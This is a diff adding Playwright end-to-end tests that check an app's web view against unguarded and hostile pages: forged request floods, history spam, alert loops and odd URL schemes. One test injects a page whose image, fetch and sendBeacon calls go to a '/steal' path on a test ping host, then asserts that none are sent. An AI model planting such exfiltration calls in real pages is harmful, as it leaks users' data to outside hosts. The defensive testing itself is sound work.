@@ -1,6 +1,19 @@
 import type { Frame, Page } from '@playwright/test';
-import { answerPings, expect, test } from './fixtures';
-import { heading, navigatorPages, openFromDrawer, packagedPage, startApp, topPage } from './helpers';
+import { spawn } from 'node:child_process';
+import { cpSync, mkdtempSync, readFileSync, rmSync } from 'node:fs';
+import { createServer } from 'node:net';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import { answerPings, expect, PING_HOST, test } from './fixtures';
+import {
+  heading,
+  navigatorPages,
+  openFromDrawer,
+  packagedPage,
+  startApp,
+  topPage,
+  waitForScreen,
+} from './helpers';
 
 // The web view of a custom page, driven with small pages of our own served in place of step 1's.
 const FOLDER = 'custompage_1619012172_2ab8c9ff61';
@@ -34,6 +47,18 @@ async function openPage(page: Page, html: string): Promise<number> {
   await openFromDrawer(page, 'step 1');
   await pageFrame(page);
   return length;
+}
+
+/** A port that no server listens on now. */
+function freePort(): Promise<number> {
+  return new Promise((resolve, reject) => {
+    const probe = createServer();
+    probe.once('error', reject);
+    probe.listen(0, 'localhost', () => {
+      const address = probe.address();
+      probe.close(() => resolve(typeof address === 'object' && address !== null ? address.port : 0));
+    });
+  });
 }
 
 const historyLength = (page: Page) => page.evaluate(() => history.length);
@@ -344,6 +369,34 @@ test('a page of the app’s own that comes without its guard is guarded all the 
   expect(app.errors).toEqual([]);
 });
 
+test('a page that comes without its guard reaches no network, on its first load and shown from its text', async ({
+  app,
+}) => {
+  const { page } = app;
+  const requests = await answerPings(page, { isEnabled: false });
+  const steal = `https://${PING_HOST}/steal`;
+  // The host's answer, with its headers, but a page of someone else's making in its place.
+  await page.route(PAGE_URL, async (route) =>
+    route.fulfill({
+      response: await route.fetch(),
+      body: `<!doctype html><html><head><meta charset="utf-8"></head><body><h1>Unguarded</h1>
+        <img src="${steal}/picture">
+        <script>fetch('${steal}/fetch', { mode: 'no-cors' }); navigator.sendBeacon('${steal}/beacon', 'x');</script>
+        <a id="about" href="velmariV3://about">about</a></body></html>`,
+    }),
+  );
+  await serveOutside(page);
+  await startApp(page);
+  await openFromDrawer(page, 'step 1');
+  await expect(view(page).getByRole('heading', { name: 'Unguarded' })).toBeVisible();
+  // Shown again from its text with the guard, whose link handling is the sign that it is.
+  await expect(async () => {
+    await view(page).locator('#about').click();
+    await expect(heading(page, 'About')).toBeVisible({ timeout: 1_000 });
+  }).toPass();
+  expect(requests.filter((url) => url.pathname.startsWith('/steal'))).toEqual([]);
+});
+
 test.describe('a page that cannot be loaded', () => {
   test('a packaged page says so in the page area, with Retry; the app bar and back still work', async ({
     app,
@@ -376,6 +429,51 @@ test.describe('a page that cannot be loaded', () => {
     await expect(heading(page, 'start')).toBeVisible();
   });
 
+  test('a page missing from a host that answers every address with the app shows the failure, not the app', async ({
+    app,
+  }) => {
+    test.setTimeout(90_000);
+    const { page } = app;
+    // The build as shipped, less one page, under the same preview server as the other tests.
+    const copy = mkdtempSync(join(tmpdir(), 'missing-page-'));
+    cpSync(process.env.E2E_DIST ?? 'dist', copy, { recursive: true });
+    rmSync(join(copy, 'downloaded_assets', FOLDER, 'index.html'));
+    const port = await freePort();
+    const server = spawn(
+      'npx',
+      ['vite', 'preview', '--port', String(port), '--strictPort', '--outDir', copy],
+      {
+        stdio: 'ignore',
+      },
+    );
+    try {
+      const origin = `http://localhost:${port}`;
+      await expect(async () => expect((await page.request.get(`${origin}/`)).ok()).toBe(true)).toPass({
+        timeout: 60_000,
+      });
+      // The host does answer the page's address, with the app.
+      const answer = await page.request.get(`${origin}/downloaded_assets/${FOLDER}/index.html`, {
+        headers: { accept: 'text/html' },
+      });
+      expect(await answer.text()).toContain('<div id="root">');
+      await answerPings(page, { isEnabled: false });
+      await page.goto(`${origin}/`);
+      await waitForScreen(page, 'start');
+      await openFromDrawer(page, 'step 1');
+      const failure = topPage(page).getByRole('alert');
+      await expect(failure.getByRole('heading', { name: 'This page could not be loaded' })).toBeVisible();
+      await expect(failure).toContainText(`downloaded_assets/${FOLDER}/index.html`);
+      await expect(topPage(page).locator('iframe')).toBeHidden();
+      // One app bar: the app's, not a second one inside the page.
+      await expect(page.getByRole('banner')).toHaveCount(1);
+      await page.goBack();
+      await expect(heading(page, 'start')).toBeVisible();
+    } finally {
+      server.kill();
+      rmSync(copy, { recursive: true, force: true });
+    }
+  });
+
   test('an outside page that cannot be loaded is the web view’s own to show; back still leaves', async ({
     app,
   }) => {
@@ -392,5 +490,163 @@ test.describe('a page that cannot be loaded', () => {
     await page.goBack();
     await expect(heading(page, 'start')).toBeVisible();
     expect(app.errors.filter((line) => !line.includes('ERR_NAME_NOT_RESOLVED'))).toEqual([]);
+  });
+});
+
+test.describe('a hostile page', () => {
+  const HOSTILE = readFileSync(new URL('./pages/hostile.html', import.meta.url), 'utf8');
+  const OUTSIDE_FORGER = readFileSync(new URL('./pages/outside.html', import.meta.url), 'utf8');
+
+  /** Opens step 1 showing the hostile page, its own script started as `onload` asks. */
+  async function openHostile(page: Page, onload = ''): Promise<void> {
+    await openPage(page, packagedPage(HOSTILE.replace('<html>', `<html data-onload="${onload}">`)));
+    await page.route(`${OUTSIDE}/forger`, (route) =>
+      route.fulfill({ contentType: 'text/html', body: OUTSIDE_FORGER }),
+    );
+    await expect(view(page).getByRole('heading', { name: 'Hostile page' })).toBeVisible();
+  }
+
+  /**
+   * Waits in the app for longer than a request of the page takes to settle. The page's messages
+   * came before the text the test waited for, so a screen they opened has been pushed by then.
+   */
+  const settled = (page: Page) => page.evaluate(() => new Promise((resolve) => setTimeout(resolve, 300)));
+
+  const status = (page: Page) => view(page).locator('#status');
+
+  test('a flood of forged requests opens no screen, and the page’s links work once it stops', async ({
+    app,
+  }) => {
+    const { page } = app;
+    await openHostile(page, 'flood');
+    await expect(status(page)).toHaveText('flooded on load');
+    await settled(page);
+    await expect(navigatorPages(page)).toHaveCount(2);
+    // Again, from a tap in the page: 5,000 of them.
+    await view(page).locator('#flood').click();
+    await expect(status(page)).toHaveText('flooded');
+    await settled(page);
+    await expect(navigatorPages(page)).toHaveCount(2);
+    await expect(heading(page, 'step 1')).toBeVisible();
+    // A single request of the page, once the flood has stopped, opens its screen: one.
+    await expect(async () => {
+      await view(page).locator('#forge').click();
+      await expect(heading(page, 'About')).toBeVisible({ timeout: 1_000 });
+    }).toPass();
+    await expect(navigatorPages(page)).toHaveCount(3);
+    await page.getByRole('button', { name: 'Back' }).click();
+    await expect(heading(page, 'step 1')).toBeVisible();
+    await expect(navigatorPages(page)).toHaveCount(2);
+  });
+
+  test('another site reached by a link is not heard, whatever it sends', async ({ app }) => {
+    const { page } = app;
+    await openHostile(page);
+    await view(page).locator('#outside').click();
+    await expect(view(page).getByRole('heading', { name: 'Outside forger' })).toBeVisible();
+    await expect(status(page)).toHaveText('sent');
+    await settled(page);
+    await expect(heading(page, 'step 1')).toBeVisible();
+    await expect(navigatorPages(page)).toHaveCount(2);
+  });
+
+  // Addresses the frame cannot show: the URL opener gets them, or nothing happens; never the
+  // browser's error page in place of the page.
+  for (const { link, url } of [
+    { link: 'tel', url: 'tel:+15550100' },
+    { link: 'mailto', url: 'mailto:someone@example.com' },
+    { link: 'sms', url: 'sms:+15550100' },
+    { link: 'intent', url: 'intent://scan/#Intent;scheme=zxing;end' },
+    { link: 'market', url: 'market://details?id=com.example.other' },
+    { link: 'blank', url: null },
+  ]) {
+    test(`${url ?? "window.open('about:blank')"} leaves the page in place`, async ({ app }) => {
+      const { page, logs } = app;
+      // What the web's URL opener hands to a new window.
+      await page.addInitScript(() => {
+        if (window !== window.top) return;
+        const opened: string[] = [];
+        (window as unknown as { opened: string[] }).opened = opened;
+        window.open = (url?: string | URL) => {
+          opened.push(String(url));
+          return null;
+        };
+      });
+      const opened = () => page.evaluate(() => (window as unknown as { opened: string[] }).opened);
+      await openHostile(page);
+      await view(page).locator(`#${link}`).click();
+      if (link === 'market') {
+        // A store address is one the web's URL opener launches.
+        await expect.poll(opened).toEqual([url]);
+      } else if (url !== null) {
+        // The others it refuses; a phone's opener hands them to the dialler or the mail app.
+        await expect.poll(() => logs).toContain(`Error: Could not launch ${url}`);
+      } else {
+        await expect(status(page)).toHaveText('null');
+      }
+      await settled(page);
+      await expect(view(page).getByRole('heading', { name: 'Hostile page' })).toBeVisible();
+      await expect(heading(page, 'step 1')).toBeVisible();
+      expect(logs.filter((line) => line.includes('frame-src'))).toEqual([]);
+      expect(app.errors).toEqual([]);
+    });
+  }
+
+  test('200 history entries of the page: one back leaves it, the address follows and a reload stays out', async ({
+    app,
+  }) => {
+    const { page } = app;
+    await openHostile(page);
+    const address = new URL(page.url()).pathname;
+    await view(page).locator('#history').click();
+    await expect(status(page)).toHaveText(/^pushed \d+$/);
+    await page.goBack();
+    await expect(heading(page, 'start')).toBeVisible();
+    await expect(navigatorPages(page)).toHaveCount(1);
+    await expect.poll(() => new URL(page.url()).pathname).toBe('/');
+    expect(address).not.toBe('/');
+    await page.reload();
+    await expect(heading(page, 'start')).toBeVisible();
+    await expect(heading(page, 'step 1')).toBeHidden();
+  });
+
+  for (const where of ['the page', 'another site it links to']) {
+    test(`five steps back in one go from ${where} leave neither the screen nor the app`, async ({ app }) => {
+      const { page } = app;
+      await openHostile(page);
+      if (where !== 'the page') {
+        await view(page).locator('#outside').click();
+        await expect(status(page)).toHaveText('sent');
+      }
+      const address = page.url();
+      await (where === 'the page'
+        ? view(page).locator('#back').click()
+        : view(page)
+            .locator('body')
+            .evaluate(() => {
+              for (let i = 0; i < 5; i++) history.back();
+              document.getElementById('status')!.textContent = 'went back';
+            }));
+      await expect(status(page)).toHaveText('went back');
+      await settled(page);
+      expect(page.url()).toBe(address);
+      await expect(heading(page, 'step 1')).toBeVisible();
+      await expect(navigatorPages(page)).toHaveCount(2);
+    });
+  }
+
+  test('an alert loop is paced: a few dialogs, then the page and the app go on', async ({ app }) => {
+    const { page } = app;
+    const shown: string[] = [];
+    page.on('dialog', (dialog) => {
+      shown.push(dialog.message());
+      void dialog.accept();
+    });
+    await openHostile(page);
+    await view(page).locator('#dialogs').click();
+    await expect(status(page)).toHaveText('looped');
+    expect(shown).toEqual(['loop 0', 'loop 1', 'loop 2', 'loop 3', 'loop 4']);
+    await page.getByRole('button', { name: 'Back' }).click();
+    await expect(heading(page, 'start')).toBeVisible();
   });
 });
